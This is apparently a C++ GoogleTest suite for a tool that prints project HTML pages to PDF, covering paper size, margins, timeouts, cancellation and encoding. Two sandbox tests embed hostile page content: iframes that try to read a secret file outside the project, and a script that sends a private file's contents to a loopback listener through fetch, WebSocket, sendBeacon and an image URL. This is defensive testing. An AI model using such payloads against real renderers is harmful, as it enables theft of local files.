#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <signal.h>
#include <spawn.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "print_view/pdf_probe.h"
#include "print_view/print_project.h"
#include "shell/invoke_carrier.h"
#include "shell/print_style.h"
#include "support/temp_dir.h"
#include "tools/export/html_export/print.h"

using namespace pennorak;
using namespace pennorak::tools;
using nlohmann::json;
namespace fs = std::filesystem;
using namespace std::chrono_literals;

namespace {

using pennorak::testing::pdfinfo_line;

TEST(PrintStyle, PaperAndMarginAsTheLastPageRule) {
  struct Case {
    bool letter, landscape;
    double margin;
    std::string rule;
  };
  std::vector<Case> cases = {{false, false, 15, "@page { size: A4; margin: 15mm; }"},
                             {false, true, 0, "@page { size: A4 landscape; margin: 0mm; }"},
                             {true, false, 12.5, "@page { size: letter; margin: 12.5mm; }"},
                             {true, true, 100, "@page { size: letter landscape; margin: 100mm; }"},
                             {false, false, 0.1, "@page { size: A4; margin: 0.1mm; }"}};
  for (const auto& c : cases)
    EXPECT_EQ(shell::print_page_style(c.letter, c.landscape, c.margin),
              c.rule + "\n@media print { body { -webkit-print-color-adjust: exact; print-color-adjust: exact; } }");
}

// The real print view, through the same handle `pennorak tool` uses.
class PrintView : public pennorak::testing::PrintProject {
 protected:
  void SetUp() override {
    PrintProject::SetUp();
    put("report/img/dot.svg",
        "<svg xmlns='http://www.w3.org/2000/svg' width='80' height='80'><circle cx='40' cy='40' r='30' "
        "fill='red'/></svg>");
    std::string rows;
    for (int i = 0; i < 60; ++i) rows += "<tr><td>第 " + std::to_string(i) + " 行</td><td>数值 " + std::to_string(i * 7) + "</td></tr>";
    put("report/index.html",
        "<!doctype html><html><head><meta charset='utf-8'><style>td{border:1px solid #444;background:#fde}"
        "</style></head><body><h1>季度报告</h1><p>这是一段中文正文，用来检查字体。</p><img src='img/dot.svg'>"
        "<table>" + rows + "</table></body></html>");
  }
};

TEST_F(PrintView, ChineseTableAndImageOnBothPapersInBothOrientations) {
  struct Case {
    std::string size;
    bool landscape;
    std::string page;
  };
  std::vector<Case> cases = {{"A4", false, "595 x 842 pts (A4)"},
                             {"A4", true, "842 x 595 pts (A4)"},
                             {"Letter", false, "612 x 792 pts (letter)"},
                             {"Letter", true, "792 x 612 pts (letter)"}};
  for (const auto& c : cases) {
    std::string out = "out/" + c.size + (c.landscape ? "-wide" : "") + ".pdf";
    auto done = print({{"path", "report"}, {"out_path", out}, {"page_size", c.size}, {"landscape", c.landscape}});
    ASSERT_TRUE(done) << done.error().text();
    fs::path pdf = root / out;
    EXPECT_EQ(pdfinfo_line(pdf, "Page size"), c.page) << out;
    std::string pages = pdfinfo_line(pdf, "Pages");
    EXPECT_EQ((*done)["pages"].get<int>(), std::stoi(pages));
    EXPECT_GE(std::stoi(pages), 2) << "60 rows do not fit one page";
    std::string text = pennorak::testing::pdf_text(pdf);
    EXPECT_NE(text.find("季度报告"), std::string::npos);
    EXPECT_NE(text.find(" 413"), std::string::npos) << "the last row";
  }
}

TEST_F(PrintView, TheMarginComesFromThePageSetup) {
  put("box.html", "<!doctype html><body style='margin:0'><div style='height:50px;background:#000'></div></body>");
  for (double margin : {0.0, 40.0}) {
    std::string out = "m" + std::to_string(static_cast<int>(margin)) + ".pdf";
    ASSERT_TRUE(print({{"path", "box.html"}, {"out_path", out}, {"margin_mm", margin}}));
    // The black bar starts at the margin: 40 mm is about 113 px at 72 dpi.
    auto g = pennorak::testing::grey_page(root / out, 1, root);
    ASSERT_GT(g.width, 0);
    int top = -1, left = -1;
    for (int y = 0; y < g.height && top < 0; ++y)
      for (int x = 0; x < g.width; ++x)
        if (g.at(x, y) < 60) {
          top = y;
          left = x;
          break;
        }
    if (margin == 0) {
      EXPECT_LE(top, 2);
      EXPECT_LE(left, 2);
    } else {
      EXPECT_NEAR(top, 113, 3);
      EXPECT_NEAR(left, 113, 3);
    }
  }
}

TEST_F(PrintView, APageIsPrintedOnceItsScriptsHaveDrawnIt) {
  // Drawn a little after the load, and a page that never stops changing:
  // both print, the first with its late text.
  put("late.html",
      "<!doctype html><body><p>early</p><script>addEventListener('load', () => setTimeout(() => {"
      "const p = document.createElement('p'); p.textContent = 'drawn late'; document.body.append(p); }, 60));"
      "</script></body>");
  put("busy.html",
      "<!doctype html><body><p id=n>busy</p><script>let i = 0; setInterval(() => { n.dataset.i = i++; }, 5);"
      "</script></body>");
  ASSERT_TRUE(print({{"path", "late.html"}, {"out_path", "late.pdf"}}));
  EXPECT_NE(pennorak::testing::pdf_text(root / "late.pdf").find("drawn late"), std::string::npos);
  // A print that waited for quiet would end at its limit, a failure.
  ASSERT_TRUE(print({{"path", "busy.html"}, {"out_path", "busy.pdf"}}));
  EXPECT_NE(pennorak::testing::pdf_text(root / "busy.pdf").find("busy"), std::string::npos);
}

TEST_F(PrintView, APageThatNeverFinishesLoadingIsStoppedAndLeavesNoFile) {
  put("stuck.html", "<!doctype html><body><p>never</p><script>for(;;){}</script></body>");
  auto r = export_html_to_pdf(ctx, {{"path", "stuck.html"}, {"out_path", "stuck.pdf"}}, {.limit = 3s});
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().text(), "execution error: html_to_pdf 超时（3s）");
  for (const auto& e : fs::directory_iterator(root)) EXPECT_NE(e.path().extension(), ".part");
  EXPECT_FALSE(fs::exists(root / "stuck.pdf"));
  // The view still serves the next print.
  EXPECT_TRUE(print({{"path", "report"}, {"out_path", "after.pdf"}}));
}

TEST_F(PrintView, ACancelStopsThePrint) {
  put("stuck.html", "<!doctype html><body><script>for(;;){}</script></body>");
  ctx.cancel = util::new_cancel_flag();
  std::thread canceller([flag = ctx.cancel] {
    std::this_thread::sleep_for(1s);
    flag->cancel();
  });
  auto r = print({{"path", "stuck.html"}, {"out_path", "stuck.pdf"}});
  canceller.join();
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().text(), "execution error: html_to_pdf 已取消");
  EXPECT_FALSE(fs::exists(root / "stuck.pdf"));
}

TEST_F(PrintView, ThePageReadsNothingOutsideTheProject) {
  fs::path outside = project.path().parent_path() / ("outside-" + root.filename().string() + ".txt");
  std::ofstream(outside) << "SECRET-OUTSIDE";
  put("peek.html",
      "<!doctype html><body><p>inside</p><iframe src='file://" + outside.string() + "'></iframe>"
      "<iframe src='../" + outside.filename().string() + "'></iframe>"
      "<object data='/" + outside.filename().string() + "'></object></body>");
  auto r = print({{"path", "peek.html"}, {"out_path", "peek.pdf"}});
  fs::remove(outside);
  ASSERT_TRUE(r) << r.error().text();
  std::string text = pennorak::testing::pdf_text(root / "peek.pdf");
  EXPECT_NE(text.find("inside"), std::string::npos);
  EXPECT_EQ(text.find("SECRET-OUTSIDE"), std::string::npos);
}

// A TCP listener on loopback that counts the connections made to it.
class CountingListener {
 public:
  CountingListener() {
    fd_ = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t len = sizeof a;
    if (bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 || listen(fd_, 64) != 0 ||
        getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len) != 0)
      ADD_FAILURE() << "cannot listen on loopback";
    port_ = ntohs(a.sin_port);
    thread_ = std::jthread([this](std::stop_token stop) {
      while (!stop.stop_requested()) accept_waiting(50);
    });
  }
  ~CountingListener() {
    thread_ = {};
    close(fd_);
  }
  int port() const { return port_; }
  // Every connection made so far, those still in the queue included.
  int connections() {
    thread_ = {};
    accept_waiting(0);
    return count_;
  }

 private:
  void accept_waiting(int wait_ms) {
    pollfd p{fd_, POLLIN, 0};
    while (poll(&p, 1, wait_ms) > 0) {
      int c = accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
      if (c < 0) break;
      ++count_;
      close(c);
      wait_ms = 0;
    }
  }
  int fd_ = -1;
  int port_ = 0;
  std::atomic<int> count_{0};
  std::jthread thread_;
};

TEST_F(PrintView, APrintedPageReachesNoNetworkAndOnlyItsOwnFolder) {
  CountingListener listener;
  std::string far = "http://127.0.0.1:" + std::to_string(listener.port()) + "/";
  put("outside.txt", "PARENT-FILE");
  put("site/private.txt", "private-data");
  put("site/own.css", "body { color: rgb(1, 2, 3); }");
  put("site/own.svg", "<svg xmlns='http://www.w3.org/2000/svg' width='10' height='10'><rect width='10' height='10'/></svg>");
  // Every way out the page has, and a note of what it saw; it keeps
  // changing until all its attempts have ended, so the print waits for them.
  put("site/index.html",
      "<!doctype html><html><head><meta charset='utf-8'>"
      "<link rel='stylesheet' href='" + far + "link.css'><link rel='stylesheet' href='own.css'>"
      "<link rel='preconnect' href='" + far + "'><link rel='prefetch' href='" + far + "prefetch'>"
      "<style>@import url(" + far + "import.css); body { background: url(" + far + "bg.png); }</style>"
      "</head><body><p>page</p><img src='" + far + "img.png'><img id=own src='own.svg'>"
      "<iframe src='" + far + "frame'></iframe><script>"
      "const far = '" + far + "';"
      "const note = (t) => { const p = document.createElement('p'); p.textContent = t; document.body.append(p); };"
      "const busy = setInterval(() => { document.body.dataset.t = Date.now(); }, 5);"
      "const tries = [];"
      "tries.push(fetch(far + 'post', { method: 'POST', body: 'x' }).then(() => note('FETCH-SENT'),"
      "  () => note('FETCH-BLOCKED')));"
      "tries.push(fetch('private.txt').then((r) => r.text()).then((t) => { note('OWN-FILE:' + t);"
      "  const i = new Image(); i.src = far + 'leak?' + t;"
      "  return new Promise((done) => { i.onload = i.onerror = done; }); }));"
      "tries.push(fetch('../outside.txt').then((r) => r.text()).then((t) => note('PARENT:' + t),"
      "  () => note('PARENT-BLOCKED')));"
      "tries.push(new Promise((done) => { const w = new WebSocket('ws' + far.slice(4));"
      "  w.onopen = () => { note('WS-OPEN'); done(); }; w.onerror = w.onclose = () => { note('WS-CLOSED'); done(); }; }));"
      "try { navigator.sendBeacon(far + 'beacon', 'x'); } catch (e) {}"
      "tries.push(new Promise((done) => addEventListener('load', () => {"
      "  if (own.naturalWidth === 10) note('OWN-IMAGE');"
      "  if (getComputedStyle(document.body).color === 'rgb(1, 2, 3)') note('OWN-STYLE');"
      "  done(); })));"
      "Promise.allSettled(tries).then(() => setTimeout(() => clearInterval(busy), 200));"
      "</script></body></html>");
  auto r = export_html_to_pdf(ctx, {{"path", "site"}, {"out_path", "site.pdf"}},
                              {.limit = std::chrono::seconds(100), .settle = std::chrono::seconds(60)});
  ASSERT_TRUE(r) << r.error().text();
  EXPECT_EQ(listener.connections(), 0);
  std::string text = pennorak::testing::pdf_text(root / "site.pdf");
  for (const char* seen : {"FETCH-BLOCKED", "OWN-FILE:private-data", "PARENT-BLOCKED", "WS-CLOSED", "OWN-IMAGE",
                           "OWN-STYLE"})
    EXPECT_NE(text.find(seen), std::string::npos) << seen << " in " << text;
  EXPECT_EQ(text.find("PARENT-FILE"), std::string::npos);
}

TEST_F(PrintView, APageWithoutACharsetIsReadAsUtf8WhenItIs) {
  struct Case {
    std::string name, html, text;
  };
  std::vector<Case> cases = {
      {"plain.html", "<!doctype html><p>你好，世界</p>", "你好，世界"},
      {"declared.html", "<!doctype html><meta charset='iso-8859-1'><p>\xC3\xA9t\xC3\xA9</p>", "Ã©tÃ©"},
      {"latin.html", "<!doctype html><p>caf\xE9</p>", "café"},
  };
  for (const auto& c : cases) {
    put(c.name, c.html);
    auto r = print({{"path", c.name}, {"out_path", c.name + ".pdf"}});
    ASSERT_TRUE(r) << r.error().text();
    EXPECT_NE(pennorak::testing::pdf_text(root / (c.name + ".pdf")).find(c.text), std::string::npos) << c.name;
  }
}

// The children of a process, by pid.
std::vector<pid_t> children_of(pid_t pid) {
  std::vector<pid_t> out;
  std::ifstream in("/proc/" + std::to_string(pid) + "/task/" + std::to_string(pid) + "/children");
  for (pid_t c; in >> c;) out.push_back(c);
  return out;
}

std::string command_name(pid_t pid) {
  std::ifstream in("/proc/" + std::to_string(pid) + "/comm");
  std::string name;
  std::getline(in, name);
  return name;
}

TEST_F(PrintView, CtrlCInATerminalCancelsThePrintWithTheCancelText) {
  put("stuck.html", "<!doctype html><body><script>for(;;){}</script></body>");
  pennorak::testing::TempDir data;
  fs::path program = fs::read_symlink("/proc/self/exe").parent_path() / "pennorak";
  std::string data_env = "XDG_DATA_HOME=" + data.path().string();
  std::vector<std::string> env_text = {data_env};
  for (char** e = environ; *e; ++e)
    if (!std::string_view(*e).starts_with("XDG_DATA_HOME=")) env_text.emplace_back(*e);
  std::vector<char*> env;
  for (auto& e : env_text) env.push_back(e.data());
  env.push_back(nullptr);
  std::vector<std::string> arg_text = {program.string(), "tool", "html_to_pdf",
                                       R"({"path":"stuck.html","out_path":"stuck.pdf"})", "--project", root.string()};
  std::vector<char*> args;
  for (auto& a : arg_text) args.push_back(a.data());
  args.push_back(nullptr);

  // As a shell starts a job: in a group of its own, which a Ctrl-C reaches whole.
  int out[2];
  ASSERT_EQ(pipe2(out, O_CLOEXEC), 0);
  posix_spawn_file_actions_t actions;
  posix_spawn_file_actions_init(&actions);
  posix_spawn_file_actions_adddup2(&actions, out[1], 1);
  posix_spawn_file_actions_addopen(&actions, 2, "/dev/null", O_WRONLY, 0);
  posix_spawnattr_t attr;
  posix_spawnattr_init(&attr);
  posix_spawnattr_setflags(&attr, POSIX_SPAWN_SETPGROUP);
  posix_spawnattr_setpgroup(&attr, 0);
  pid_t pid = -1;
  ASSERT_EQ(posix_spawn(&pid, program.c_str(), &actions, &attr, args.data(), env.data()), 0);
  posix_spawn_file_actions_destroy(&actions);
  posix_spawnattr_destroy(&attr);
  close(out[1]);

  // Once the page's own process runs under the print view, the print is on.
  pid_t view = -1;
  bool page_running = false;
  for (int i = 0; i < 6000 && !page_running; ++i) {
    for (pid_t c : children_of(pid))
      if (command_name(c) == "pennorak-print-") view = c;
    if (view > 0)
      for (pid_t g : children_of(view))
        if (command_name(g).starts_with("WebKitWebProces")) page_running = true;
    if (!page_running) std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
  EXPECT_TRUE(page_running);
  if (view > 0) EXPECT_EQ(getpgid(view), view) << "the print view leads a group of its own";
  kill(-pid, SIGINT);

  std::string answer;
  char chunk[512];
  for (ssize_t n; (n = read(out[0], chunk, sizeof chunk)) > 0;) answer.append(chunk, static_cast<std::size_t>(n));
  close(out[0]);
  int status = 0;
  waitpid(pid, &status, 0);
  EXPECT_EQ(answer, "execution error: html_to_pdf 已取消\n");
  EXPECT_TRUE(WIFEXITED(status));
  EXPECT_FALSE(fs::exists(root / "stuck.pdf"));
}

}  // namespace
